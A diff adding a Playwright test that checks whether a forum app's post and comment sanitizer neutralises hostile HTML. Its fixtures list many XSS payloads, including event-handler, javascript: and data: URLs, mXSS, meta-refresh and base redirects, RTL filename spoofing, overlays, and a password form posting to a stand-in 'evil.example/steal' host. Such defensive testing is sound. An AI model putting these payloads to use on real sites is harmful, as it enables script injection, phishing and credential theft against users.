@@ -1,0 +1,178 @@
+import { test, expect, loginAs, openApp, topScreen, HOME } from './fixtures'
+import type { APIRequestContext, Locator, Page } from '@playwright/test'
+
+/** Every way we know of to run script, leave the page, cover it or fake a link, in one post. */
+const POST_TEXT = [
+  '<p>SAFE-BODY 正文开头</p>',
+  '<script>window.__xss = "script"; alert("script")</script>',
+  '<img src="x" onerror="window.__xss = \'img\'; alert(\'img\')">',
+  '<img src="https://127.0.0.1:1/none.png" onload="alert(\'load\')" onerror="alert(\'err\')">',
+  '<svg onload="window.__xss = \'svg\'; alert(\'svg\')"><circle r="4"></circle></svg>',
+  '<svg><animate onbegin="alert(\'animate\')" attributeName="x" dur="1s"></animate></svg>',
+  '<a href="javascript:alert(\'js\')">JS链接</a>',
+  '<a href=" JaVaScRiPt:alert(1)">大小写JS</a>',
+  '<a href="java&#x09;script:alert(1)">编码JS</a>',
+  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">DATA链接</a>',
+  '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">',
+  '<iframe src="javascript:alert(\'iframe\')"></iframe>',
+  '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>',
+  '<form action="https://evil.example/steal"><input name="pw" type="password" value="x">',
+  '<button formaction="javascript:alert(1)">提交</button></form>',
+  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">OVERLAY 遮罩</div>',
+  '<div style="POSITION : absolute; inset:0; background:url(javascript:alert(1))">OVERLAY2</div>',
+  '<p onclick="alert(\'click\')" onmouseover="alert(\'over\')" onfocus="alert(1)" tabindex="0">事件属性</p>',
+  '<details open ontoggle="alert(\'toggle\')"><summary>细节</summary></details>',
+  '<video src="x" onerror="alert(\'video\')"></video>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<base href="https://evil.example/">',
+  '<object data="javascript:alert(\'object\')"></object>',
+  '<embed src="javascript:alert(\'embed\')">',
+  '<style>.q-screen{display:none!important}</style>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")></style></mglyph></table></mtext></math>',
+  '<a href="https://example.com/\u202Egpj.exe">方向\u202E控制链接</a>',
+  '<a href="https://example.com/fine" target="_self" rel="opener">普通链接</a>',
+  '<p>SAFE-END 正文结尾</p>',
+].join('\n')
+
+const COMMENT_TEXT = [
+  'SAFE-COMMENT 评论',
+  '<script>alert("c-script")</script>',
+  '<img src=x onerror="alert(\'c-img\')">',
+  '<svg onload="alert(\'c-svg\')"></svg>',
+  '<a href="javascript:alert(\'c-js\')">评论JS</a>',
+  '<a href="data:text/html,hi">评论DATA</a>',
+  '<iframe src="https://evil.example/"></iframe>',
+  '<input autofocus onfocus="alert(\'c-input\')">',
+  '<div style="position:fixed;inset:0;z-index:9999">C-OVERLAY</div>',
+  '<a href="https://example.com/\u202Egpj.exe">评论\u202E方向</a>',
+].join('')
+
+interface Envelope<T> {
+  code: number
+  msg: string
+  data: T
+}
+
+async function send<T>(request: APIRequestContext, path: string, token: string, form: Record<string, string | number>): Promise<T> {
+  const res = await request.post(path, { headers: { Authorization: token }, form })
+  const env = (await res.json()) as Envelope<T>
+  if (env.code !== 200) throw new Error(`${path} refused: ${env.msg}`)
+  return env.data
+}
+
+/** What a hostile post could have left in a part of the page; every list should come back empty. */
+async function leftovers(area: Locator) {
+  return area.evaluateAll((roots) => {
+    const all = roots.flatMap((r) => [r, ...Array.from(r.querySelectorAll('*'))])
+    const tags = all.filter((el) => /^(script|iframe|frame|form|input|button|textarea|object|embed|svg|math|meta|base|link|style)$/i.test(el.localName))
+    const handlers = all.flatMap((el) => el.getAttributeNames().filter((n) => n.toLowerCase().startsWith('on')).map((n) => `${el.localName}[${n}]`))
+    const urls = all.flatMap((el) =>
+      ['href', 'src', 'poster', 'action', 'formaction', 'data', 'srcdoc']
+        .map((n) => el.getAttribute(n))
+        .filter((v): v is string => v !== null && /^(javascript|data|vbscript):/i.test(Array.from(v).filter((c) => c.charCodeAt(0) > 32).join(''))),
+    )
+    const positioned = all.filter((el) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position) && /OVERLAY/.test(el.textContent ?? ''))
+    const links = all.filter((el): el is HTMLAnchorElement => el.localName === 'a' && el.hasAttribute('href'))
+    const unsafeLinks = links.filter((a) => {
+      const rel = (a.getAttribute('rel') ?? '').split(/\s+/)
+      return !rel.includes('noopener') || !rel.includes('noreferrer') || a.getAttribute('target') === '_self'
+    })
+    const bidi = all.filter((el) => el.localName === 'a' && /[\u202a-\u202e\u2066-\u2069\u200e\u200f]/.test((el.getAttribute('href') ?? '') + el.textContent))
+    return {
+      tags: tags.map((el) => el.localName),
+      handlers,
+      urls,
+      positioned: positioned.map((el) => el.localName),
+      unsafeLinks: unsafeLinks.map((a) => a.outerHTML),
+      bidi: bidi.map((el) => el.outerHTML),
+      links: links.length,
+    }
+  })
+}
+
+function expectClean(found: Awaited<ReturnType<typeof leftovers>>, links: number) {
+  expect(found).toEqual({ tags: [], handlers: [], urls: [], positioned: [], unsafeLinks: [], bidi: [], links })
+}
+
+/** No element of the whole page carries an inline handler or a script address. */
+async function expectNoHandlersAnywhere(page: Page) {
+  const found = await page.evaluate(() =>
+    Array.from(document.querySelectorAll('*')).flatMap((el) =>
+      el
+        .getAttributeNames()
+        .filter((n) => /^on/i.test(n) || (/^(href|src|action|formaction)$/i.test(n) && /^\s*javascript:/i.test(el.getAttribute(n) ?? '')))
+        .map((n) => `${el.localName}[${n}]`),
+    ),
+  )
+  expect(found).toEqual([])
+}
+
+/** Nothing ran: no dialog, no marker left by a handler, the app still on its own address. */
+async function expectNothingRan(page: Page, dialogs: string[]) {
+  // give failing pictures and refresh tags their moment
+  await page.waitForTimeout(1200)
+  expect(dialogs).toEqual([])
+  expect(await page.evaluate(() => (window as { __xss?: unknown }).__xss)).toBeUndefined()
+  expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/#\//)
+}
+
+test.describe('hostile post and comment HTML', () => {
+  test('a post and a comment full of script vectors show as harmless text on the post page and in the feed', async ({ page }) => {
+    const dialogs: string[] = []
+    page.on('dialog', (d) => {
+      dialogs.push(d.message())
+      void d.dismiss()
+    })
+    const outside: string[] = []
+    page.on('request', (r) => {
+      if (/evil\.example/.test(r.url())) outside.push(r.url())
+    })
+
+    const { token } = await loginAs(page, 'alice')
+    const title = `安全检查 ${Date.now()}`
+    const { cid } = await send<{ cid: number }>(page.request, '/article/articleAdd', token, { title, text: POST_TEXT, type: 'post', category: 1 })
+    expect(cid).toBeGreaterThan(0)
+    await send(page.request, '/comments/add', token, { id: cid, parent: 0, all: 0, text: COMMENT_TEXT })
+
+    await openApp(page, `/pages/article/article?id=${cid}`)
+    const screen = topScreen(page)
+    const body = screen.locator('.q-html-body', { hasText: 'SAFE-BODY' })
+    await expect(body).toContainText('SAFE-END')
+    const comment = screen.locator('[data-comment-id]', { hasText: 'SAFE-COMMENT' })
+    await expect(comment).toBeVisible()
+    await expectNothingRan(page, dialogs)
+
+    // the two https links survive, made safe; every script-bearing link lost its address
+    expectClean(await leftovers(body), 2)
+    await expect(body.locator('[style*="position" i]')).toHaveCount(0)
+    const commentText = comment.locator('.q-html-body')
+    expectClean(await leftovers(commentText), 1)
+    await expectNoHandlersAnywhere(page)
+    // the would-be overlay is an ordinary block, and the page's own controls are still on top
+    await expect(body.getByText('OVERLAY 遮罩')).toBeVisible()
+    expect(await page.evaluate(() => !!document.elementFromPoint(195, 40)?.closest('.q-html-body'))).toBe(false)
+    await expect(body.locator('a', { hasText: '方向' })).toHaveAttribute('href', 'https://example.com/gpj.exe')
+    // a tap on what used to carry handlers does nothing either
+    await body.getByText('事件属性').click()
+    await body.getByText('JS链接').click()
+    await expectNothingRan(page, dialogs)
+
+    await openApp(page, HOME)
+    const card = page.locator('.post-card').filter({ hasText: title }).first()
+    await expect(card).toBeVisible()
+    const excerpt = card.locator('.excerpt')
+    await expect(excerpt).toContainText('SAFE-BODY')
+    // the excerpt is text and emoji pictures only
+    const kinds = await excerpt.evaluate((p) =>
+      Array.from(p.querySelectorAll('*')).filter((el) => !(el.localName === 'img' && el.classList.contains('emoji'))).map((el) => el.outerHTML),
+    )
+    expect(kinds).toEqual([])
+    expectClean(await leftovers(card.locator('.card-content .title, .card-content .excerpt')), 0)
+    // the card's pictures come from the post's text too: web or own addresses only
+    const pictures = await card.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
+    expect(pictures.filter((src) => !/^(https?:\/\/|\/|\.\/)/i.test(src)), 'card pictures with a script or data address').toEqual([])
+    await expectNoHandlersAnywhere(page)
+    await expectNothingRan(page, dialogs)
+    expect(outside).toEqual([])
+  })
+})
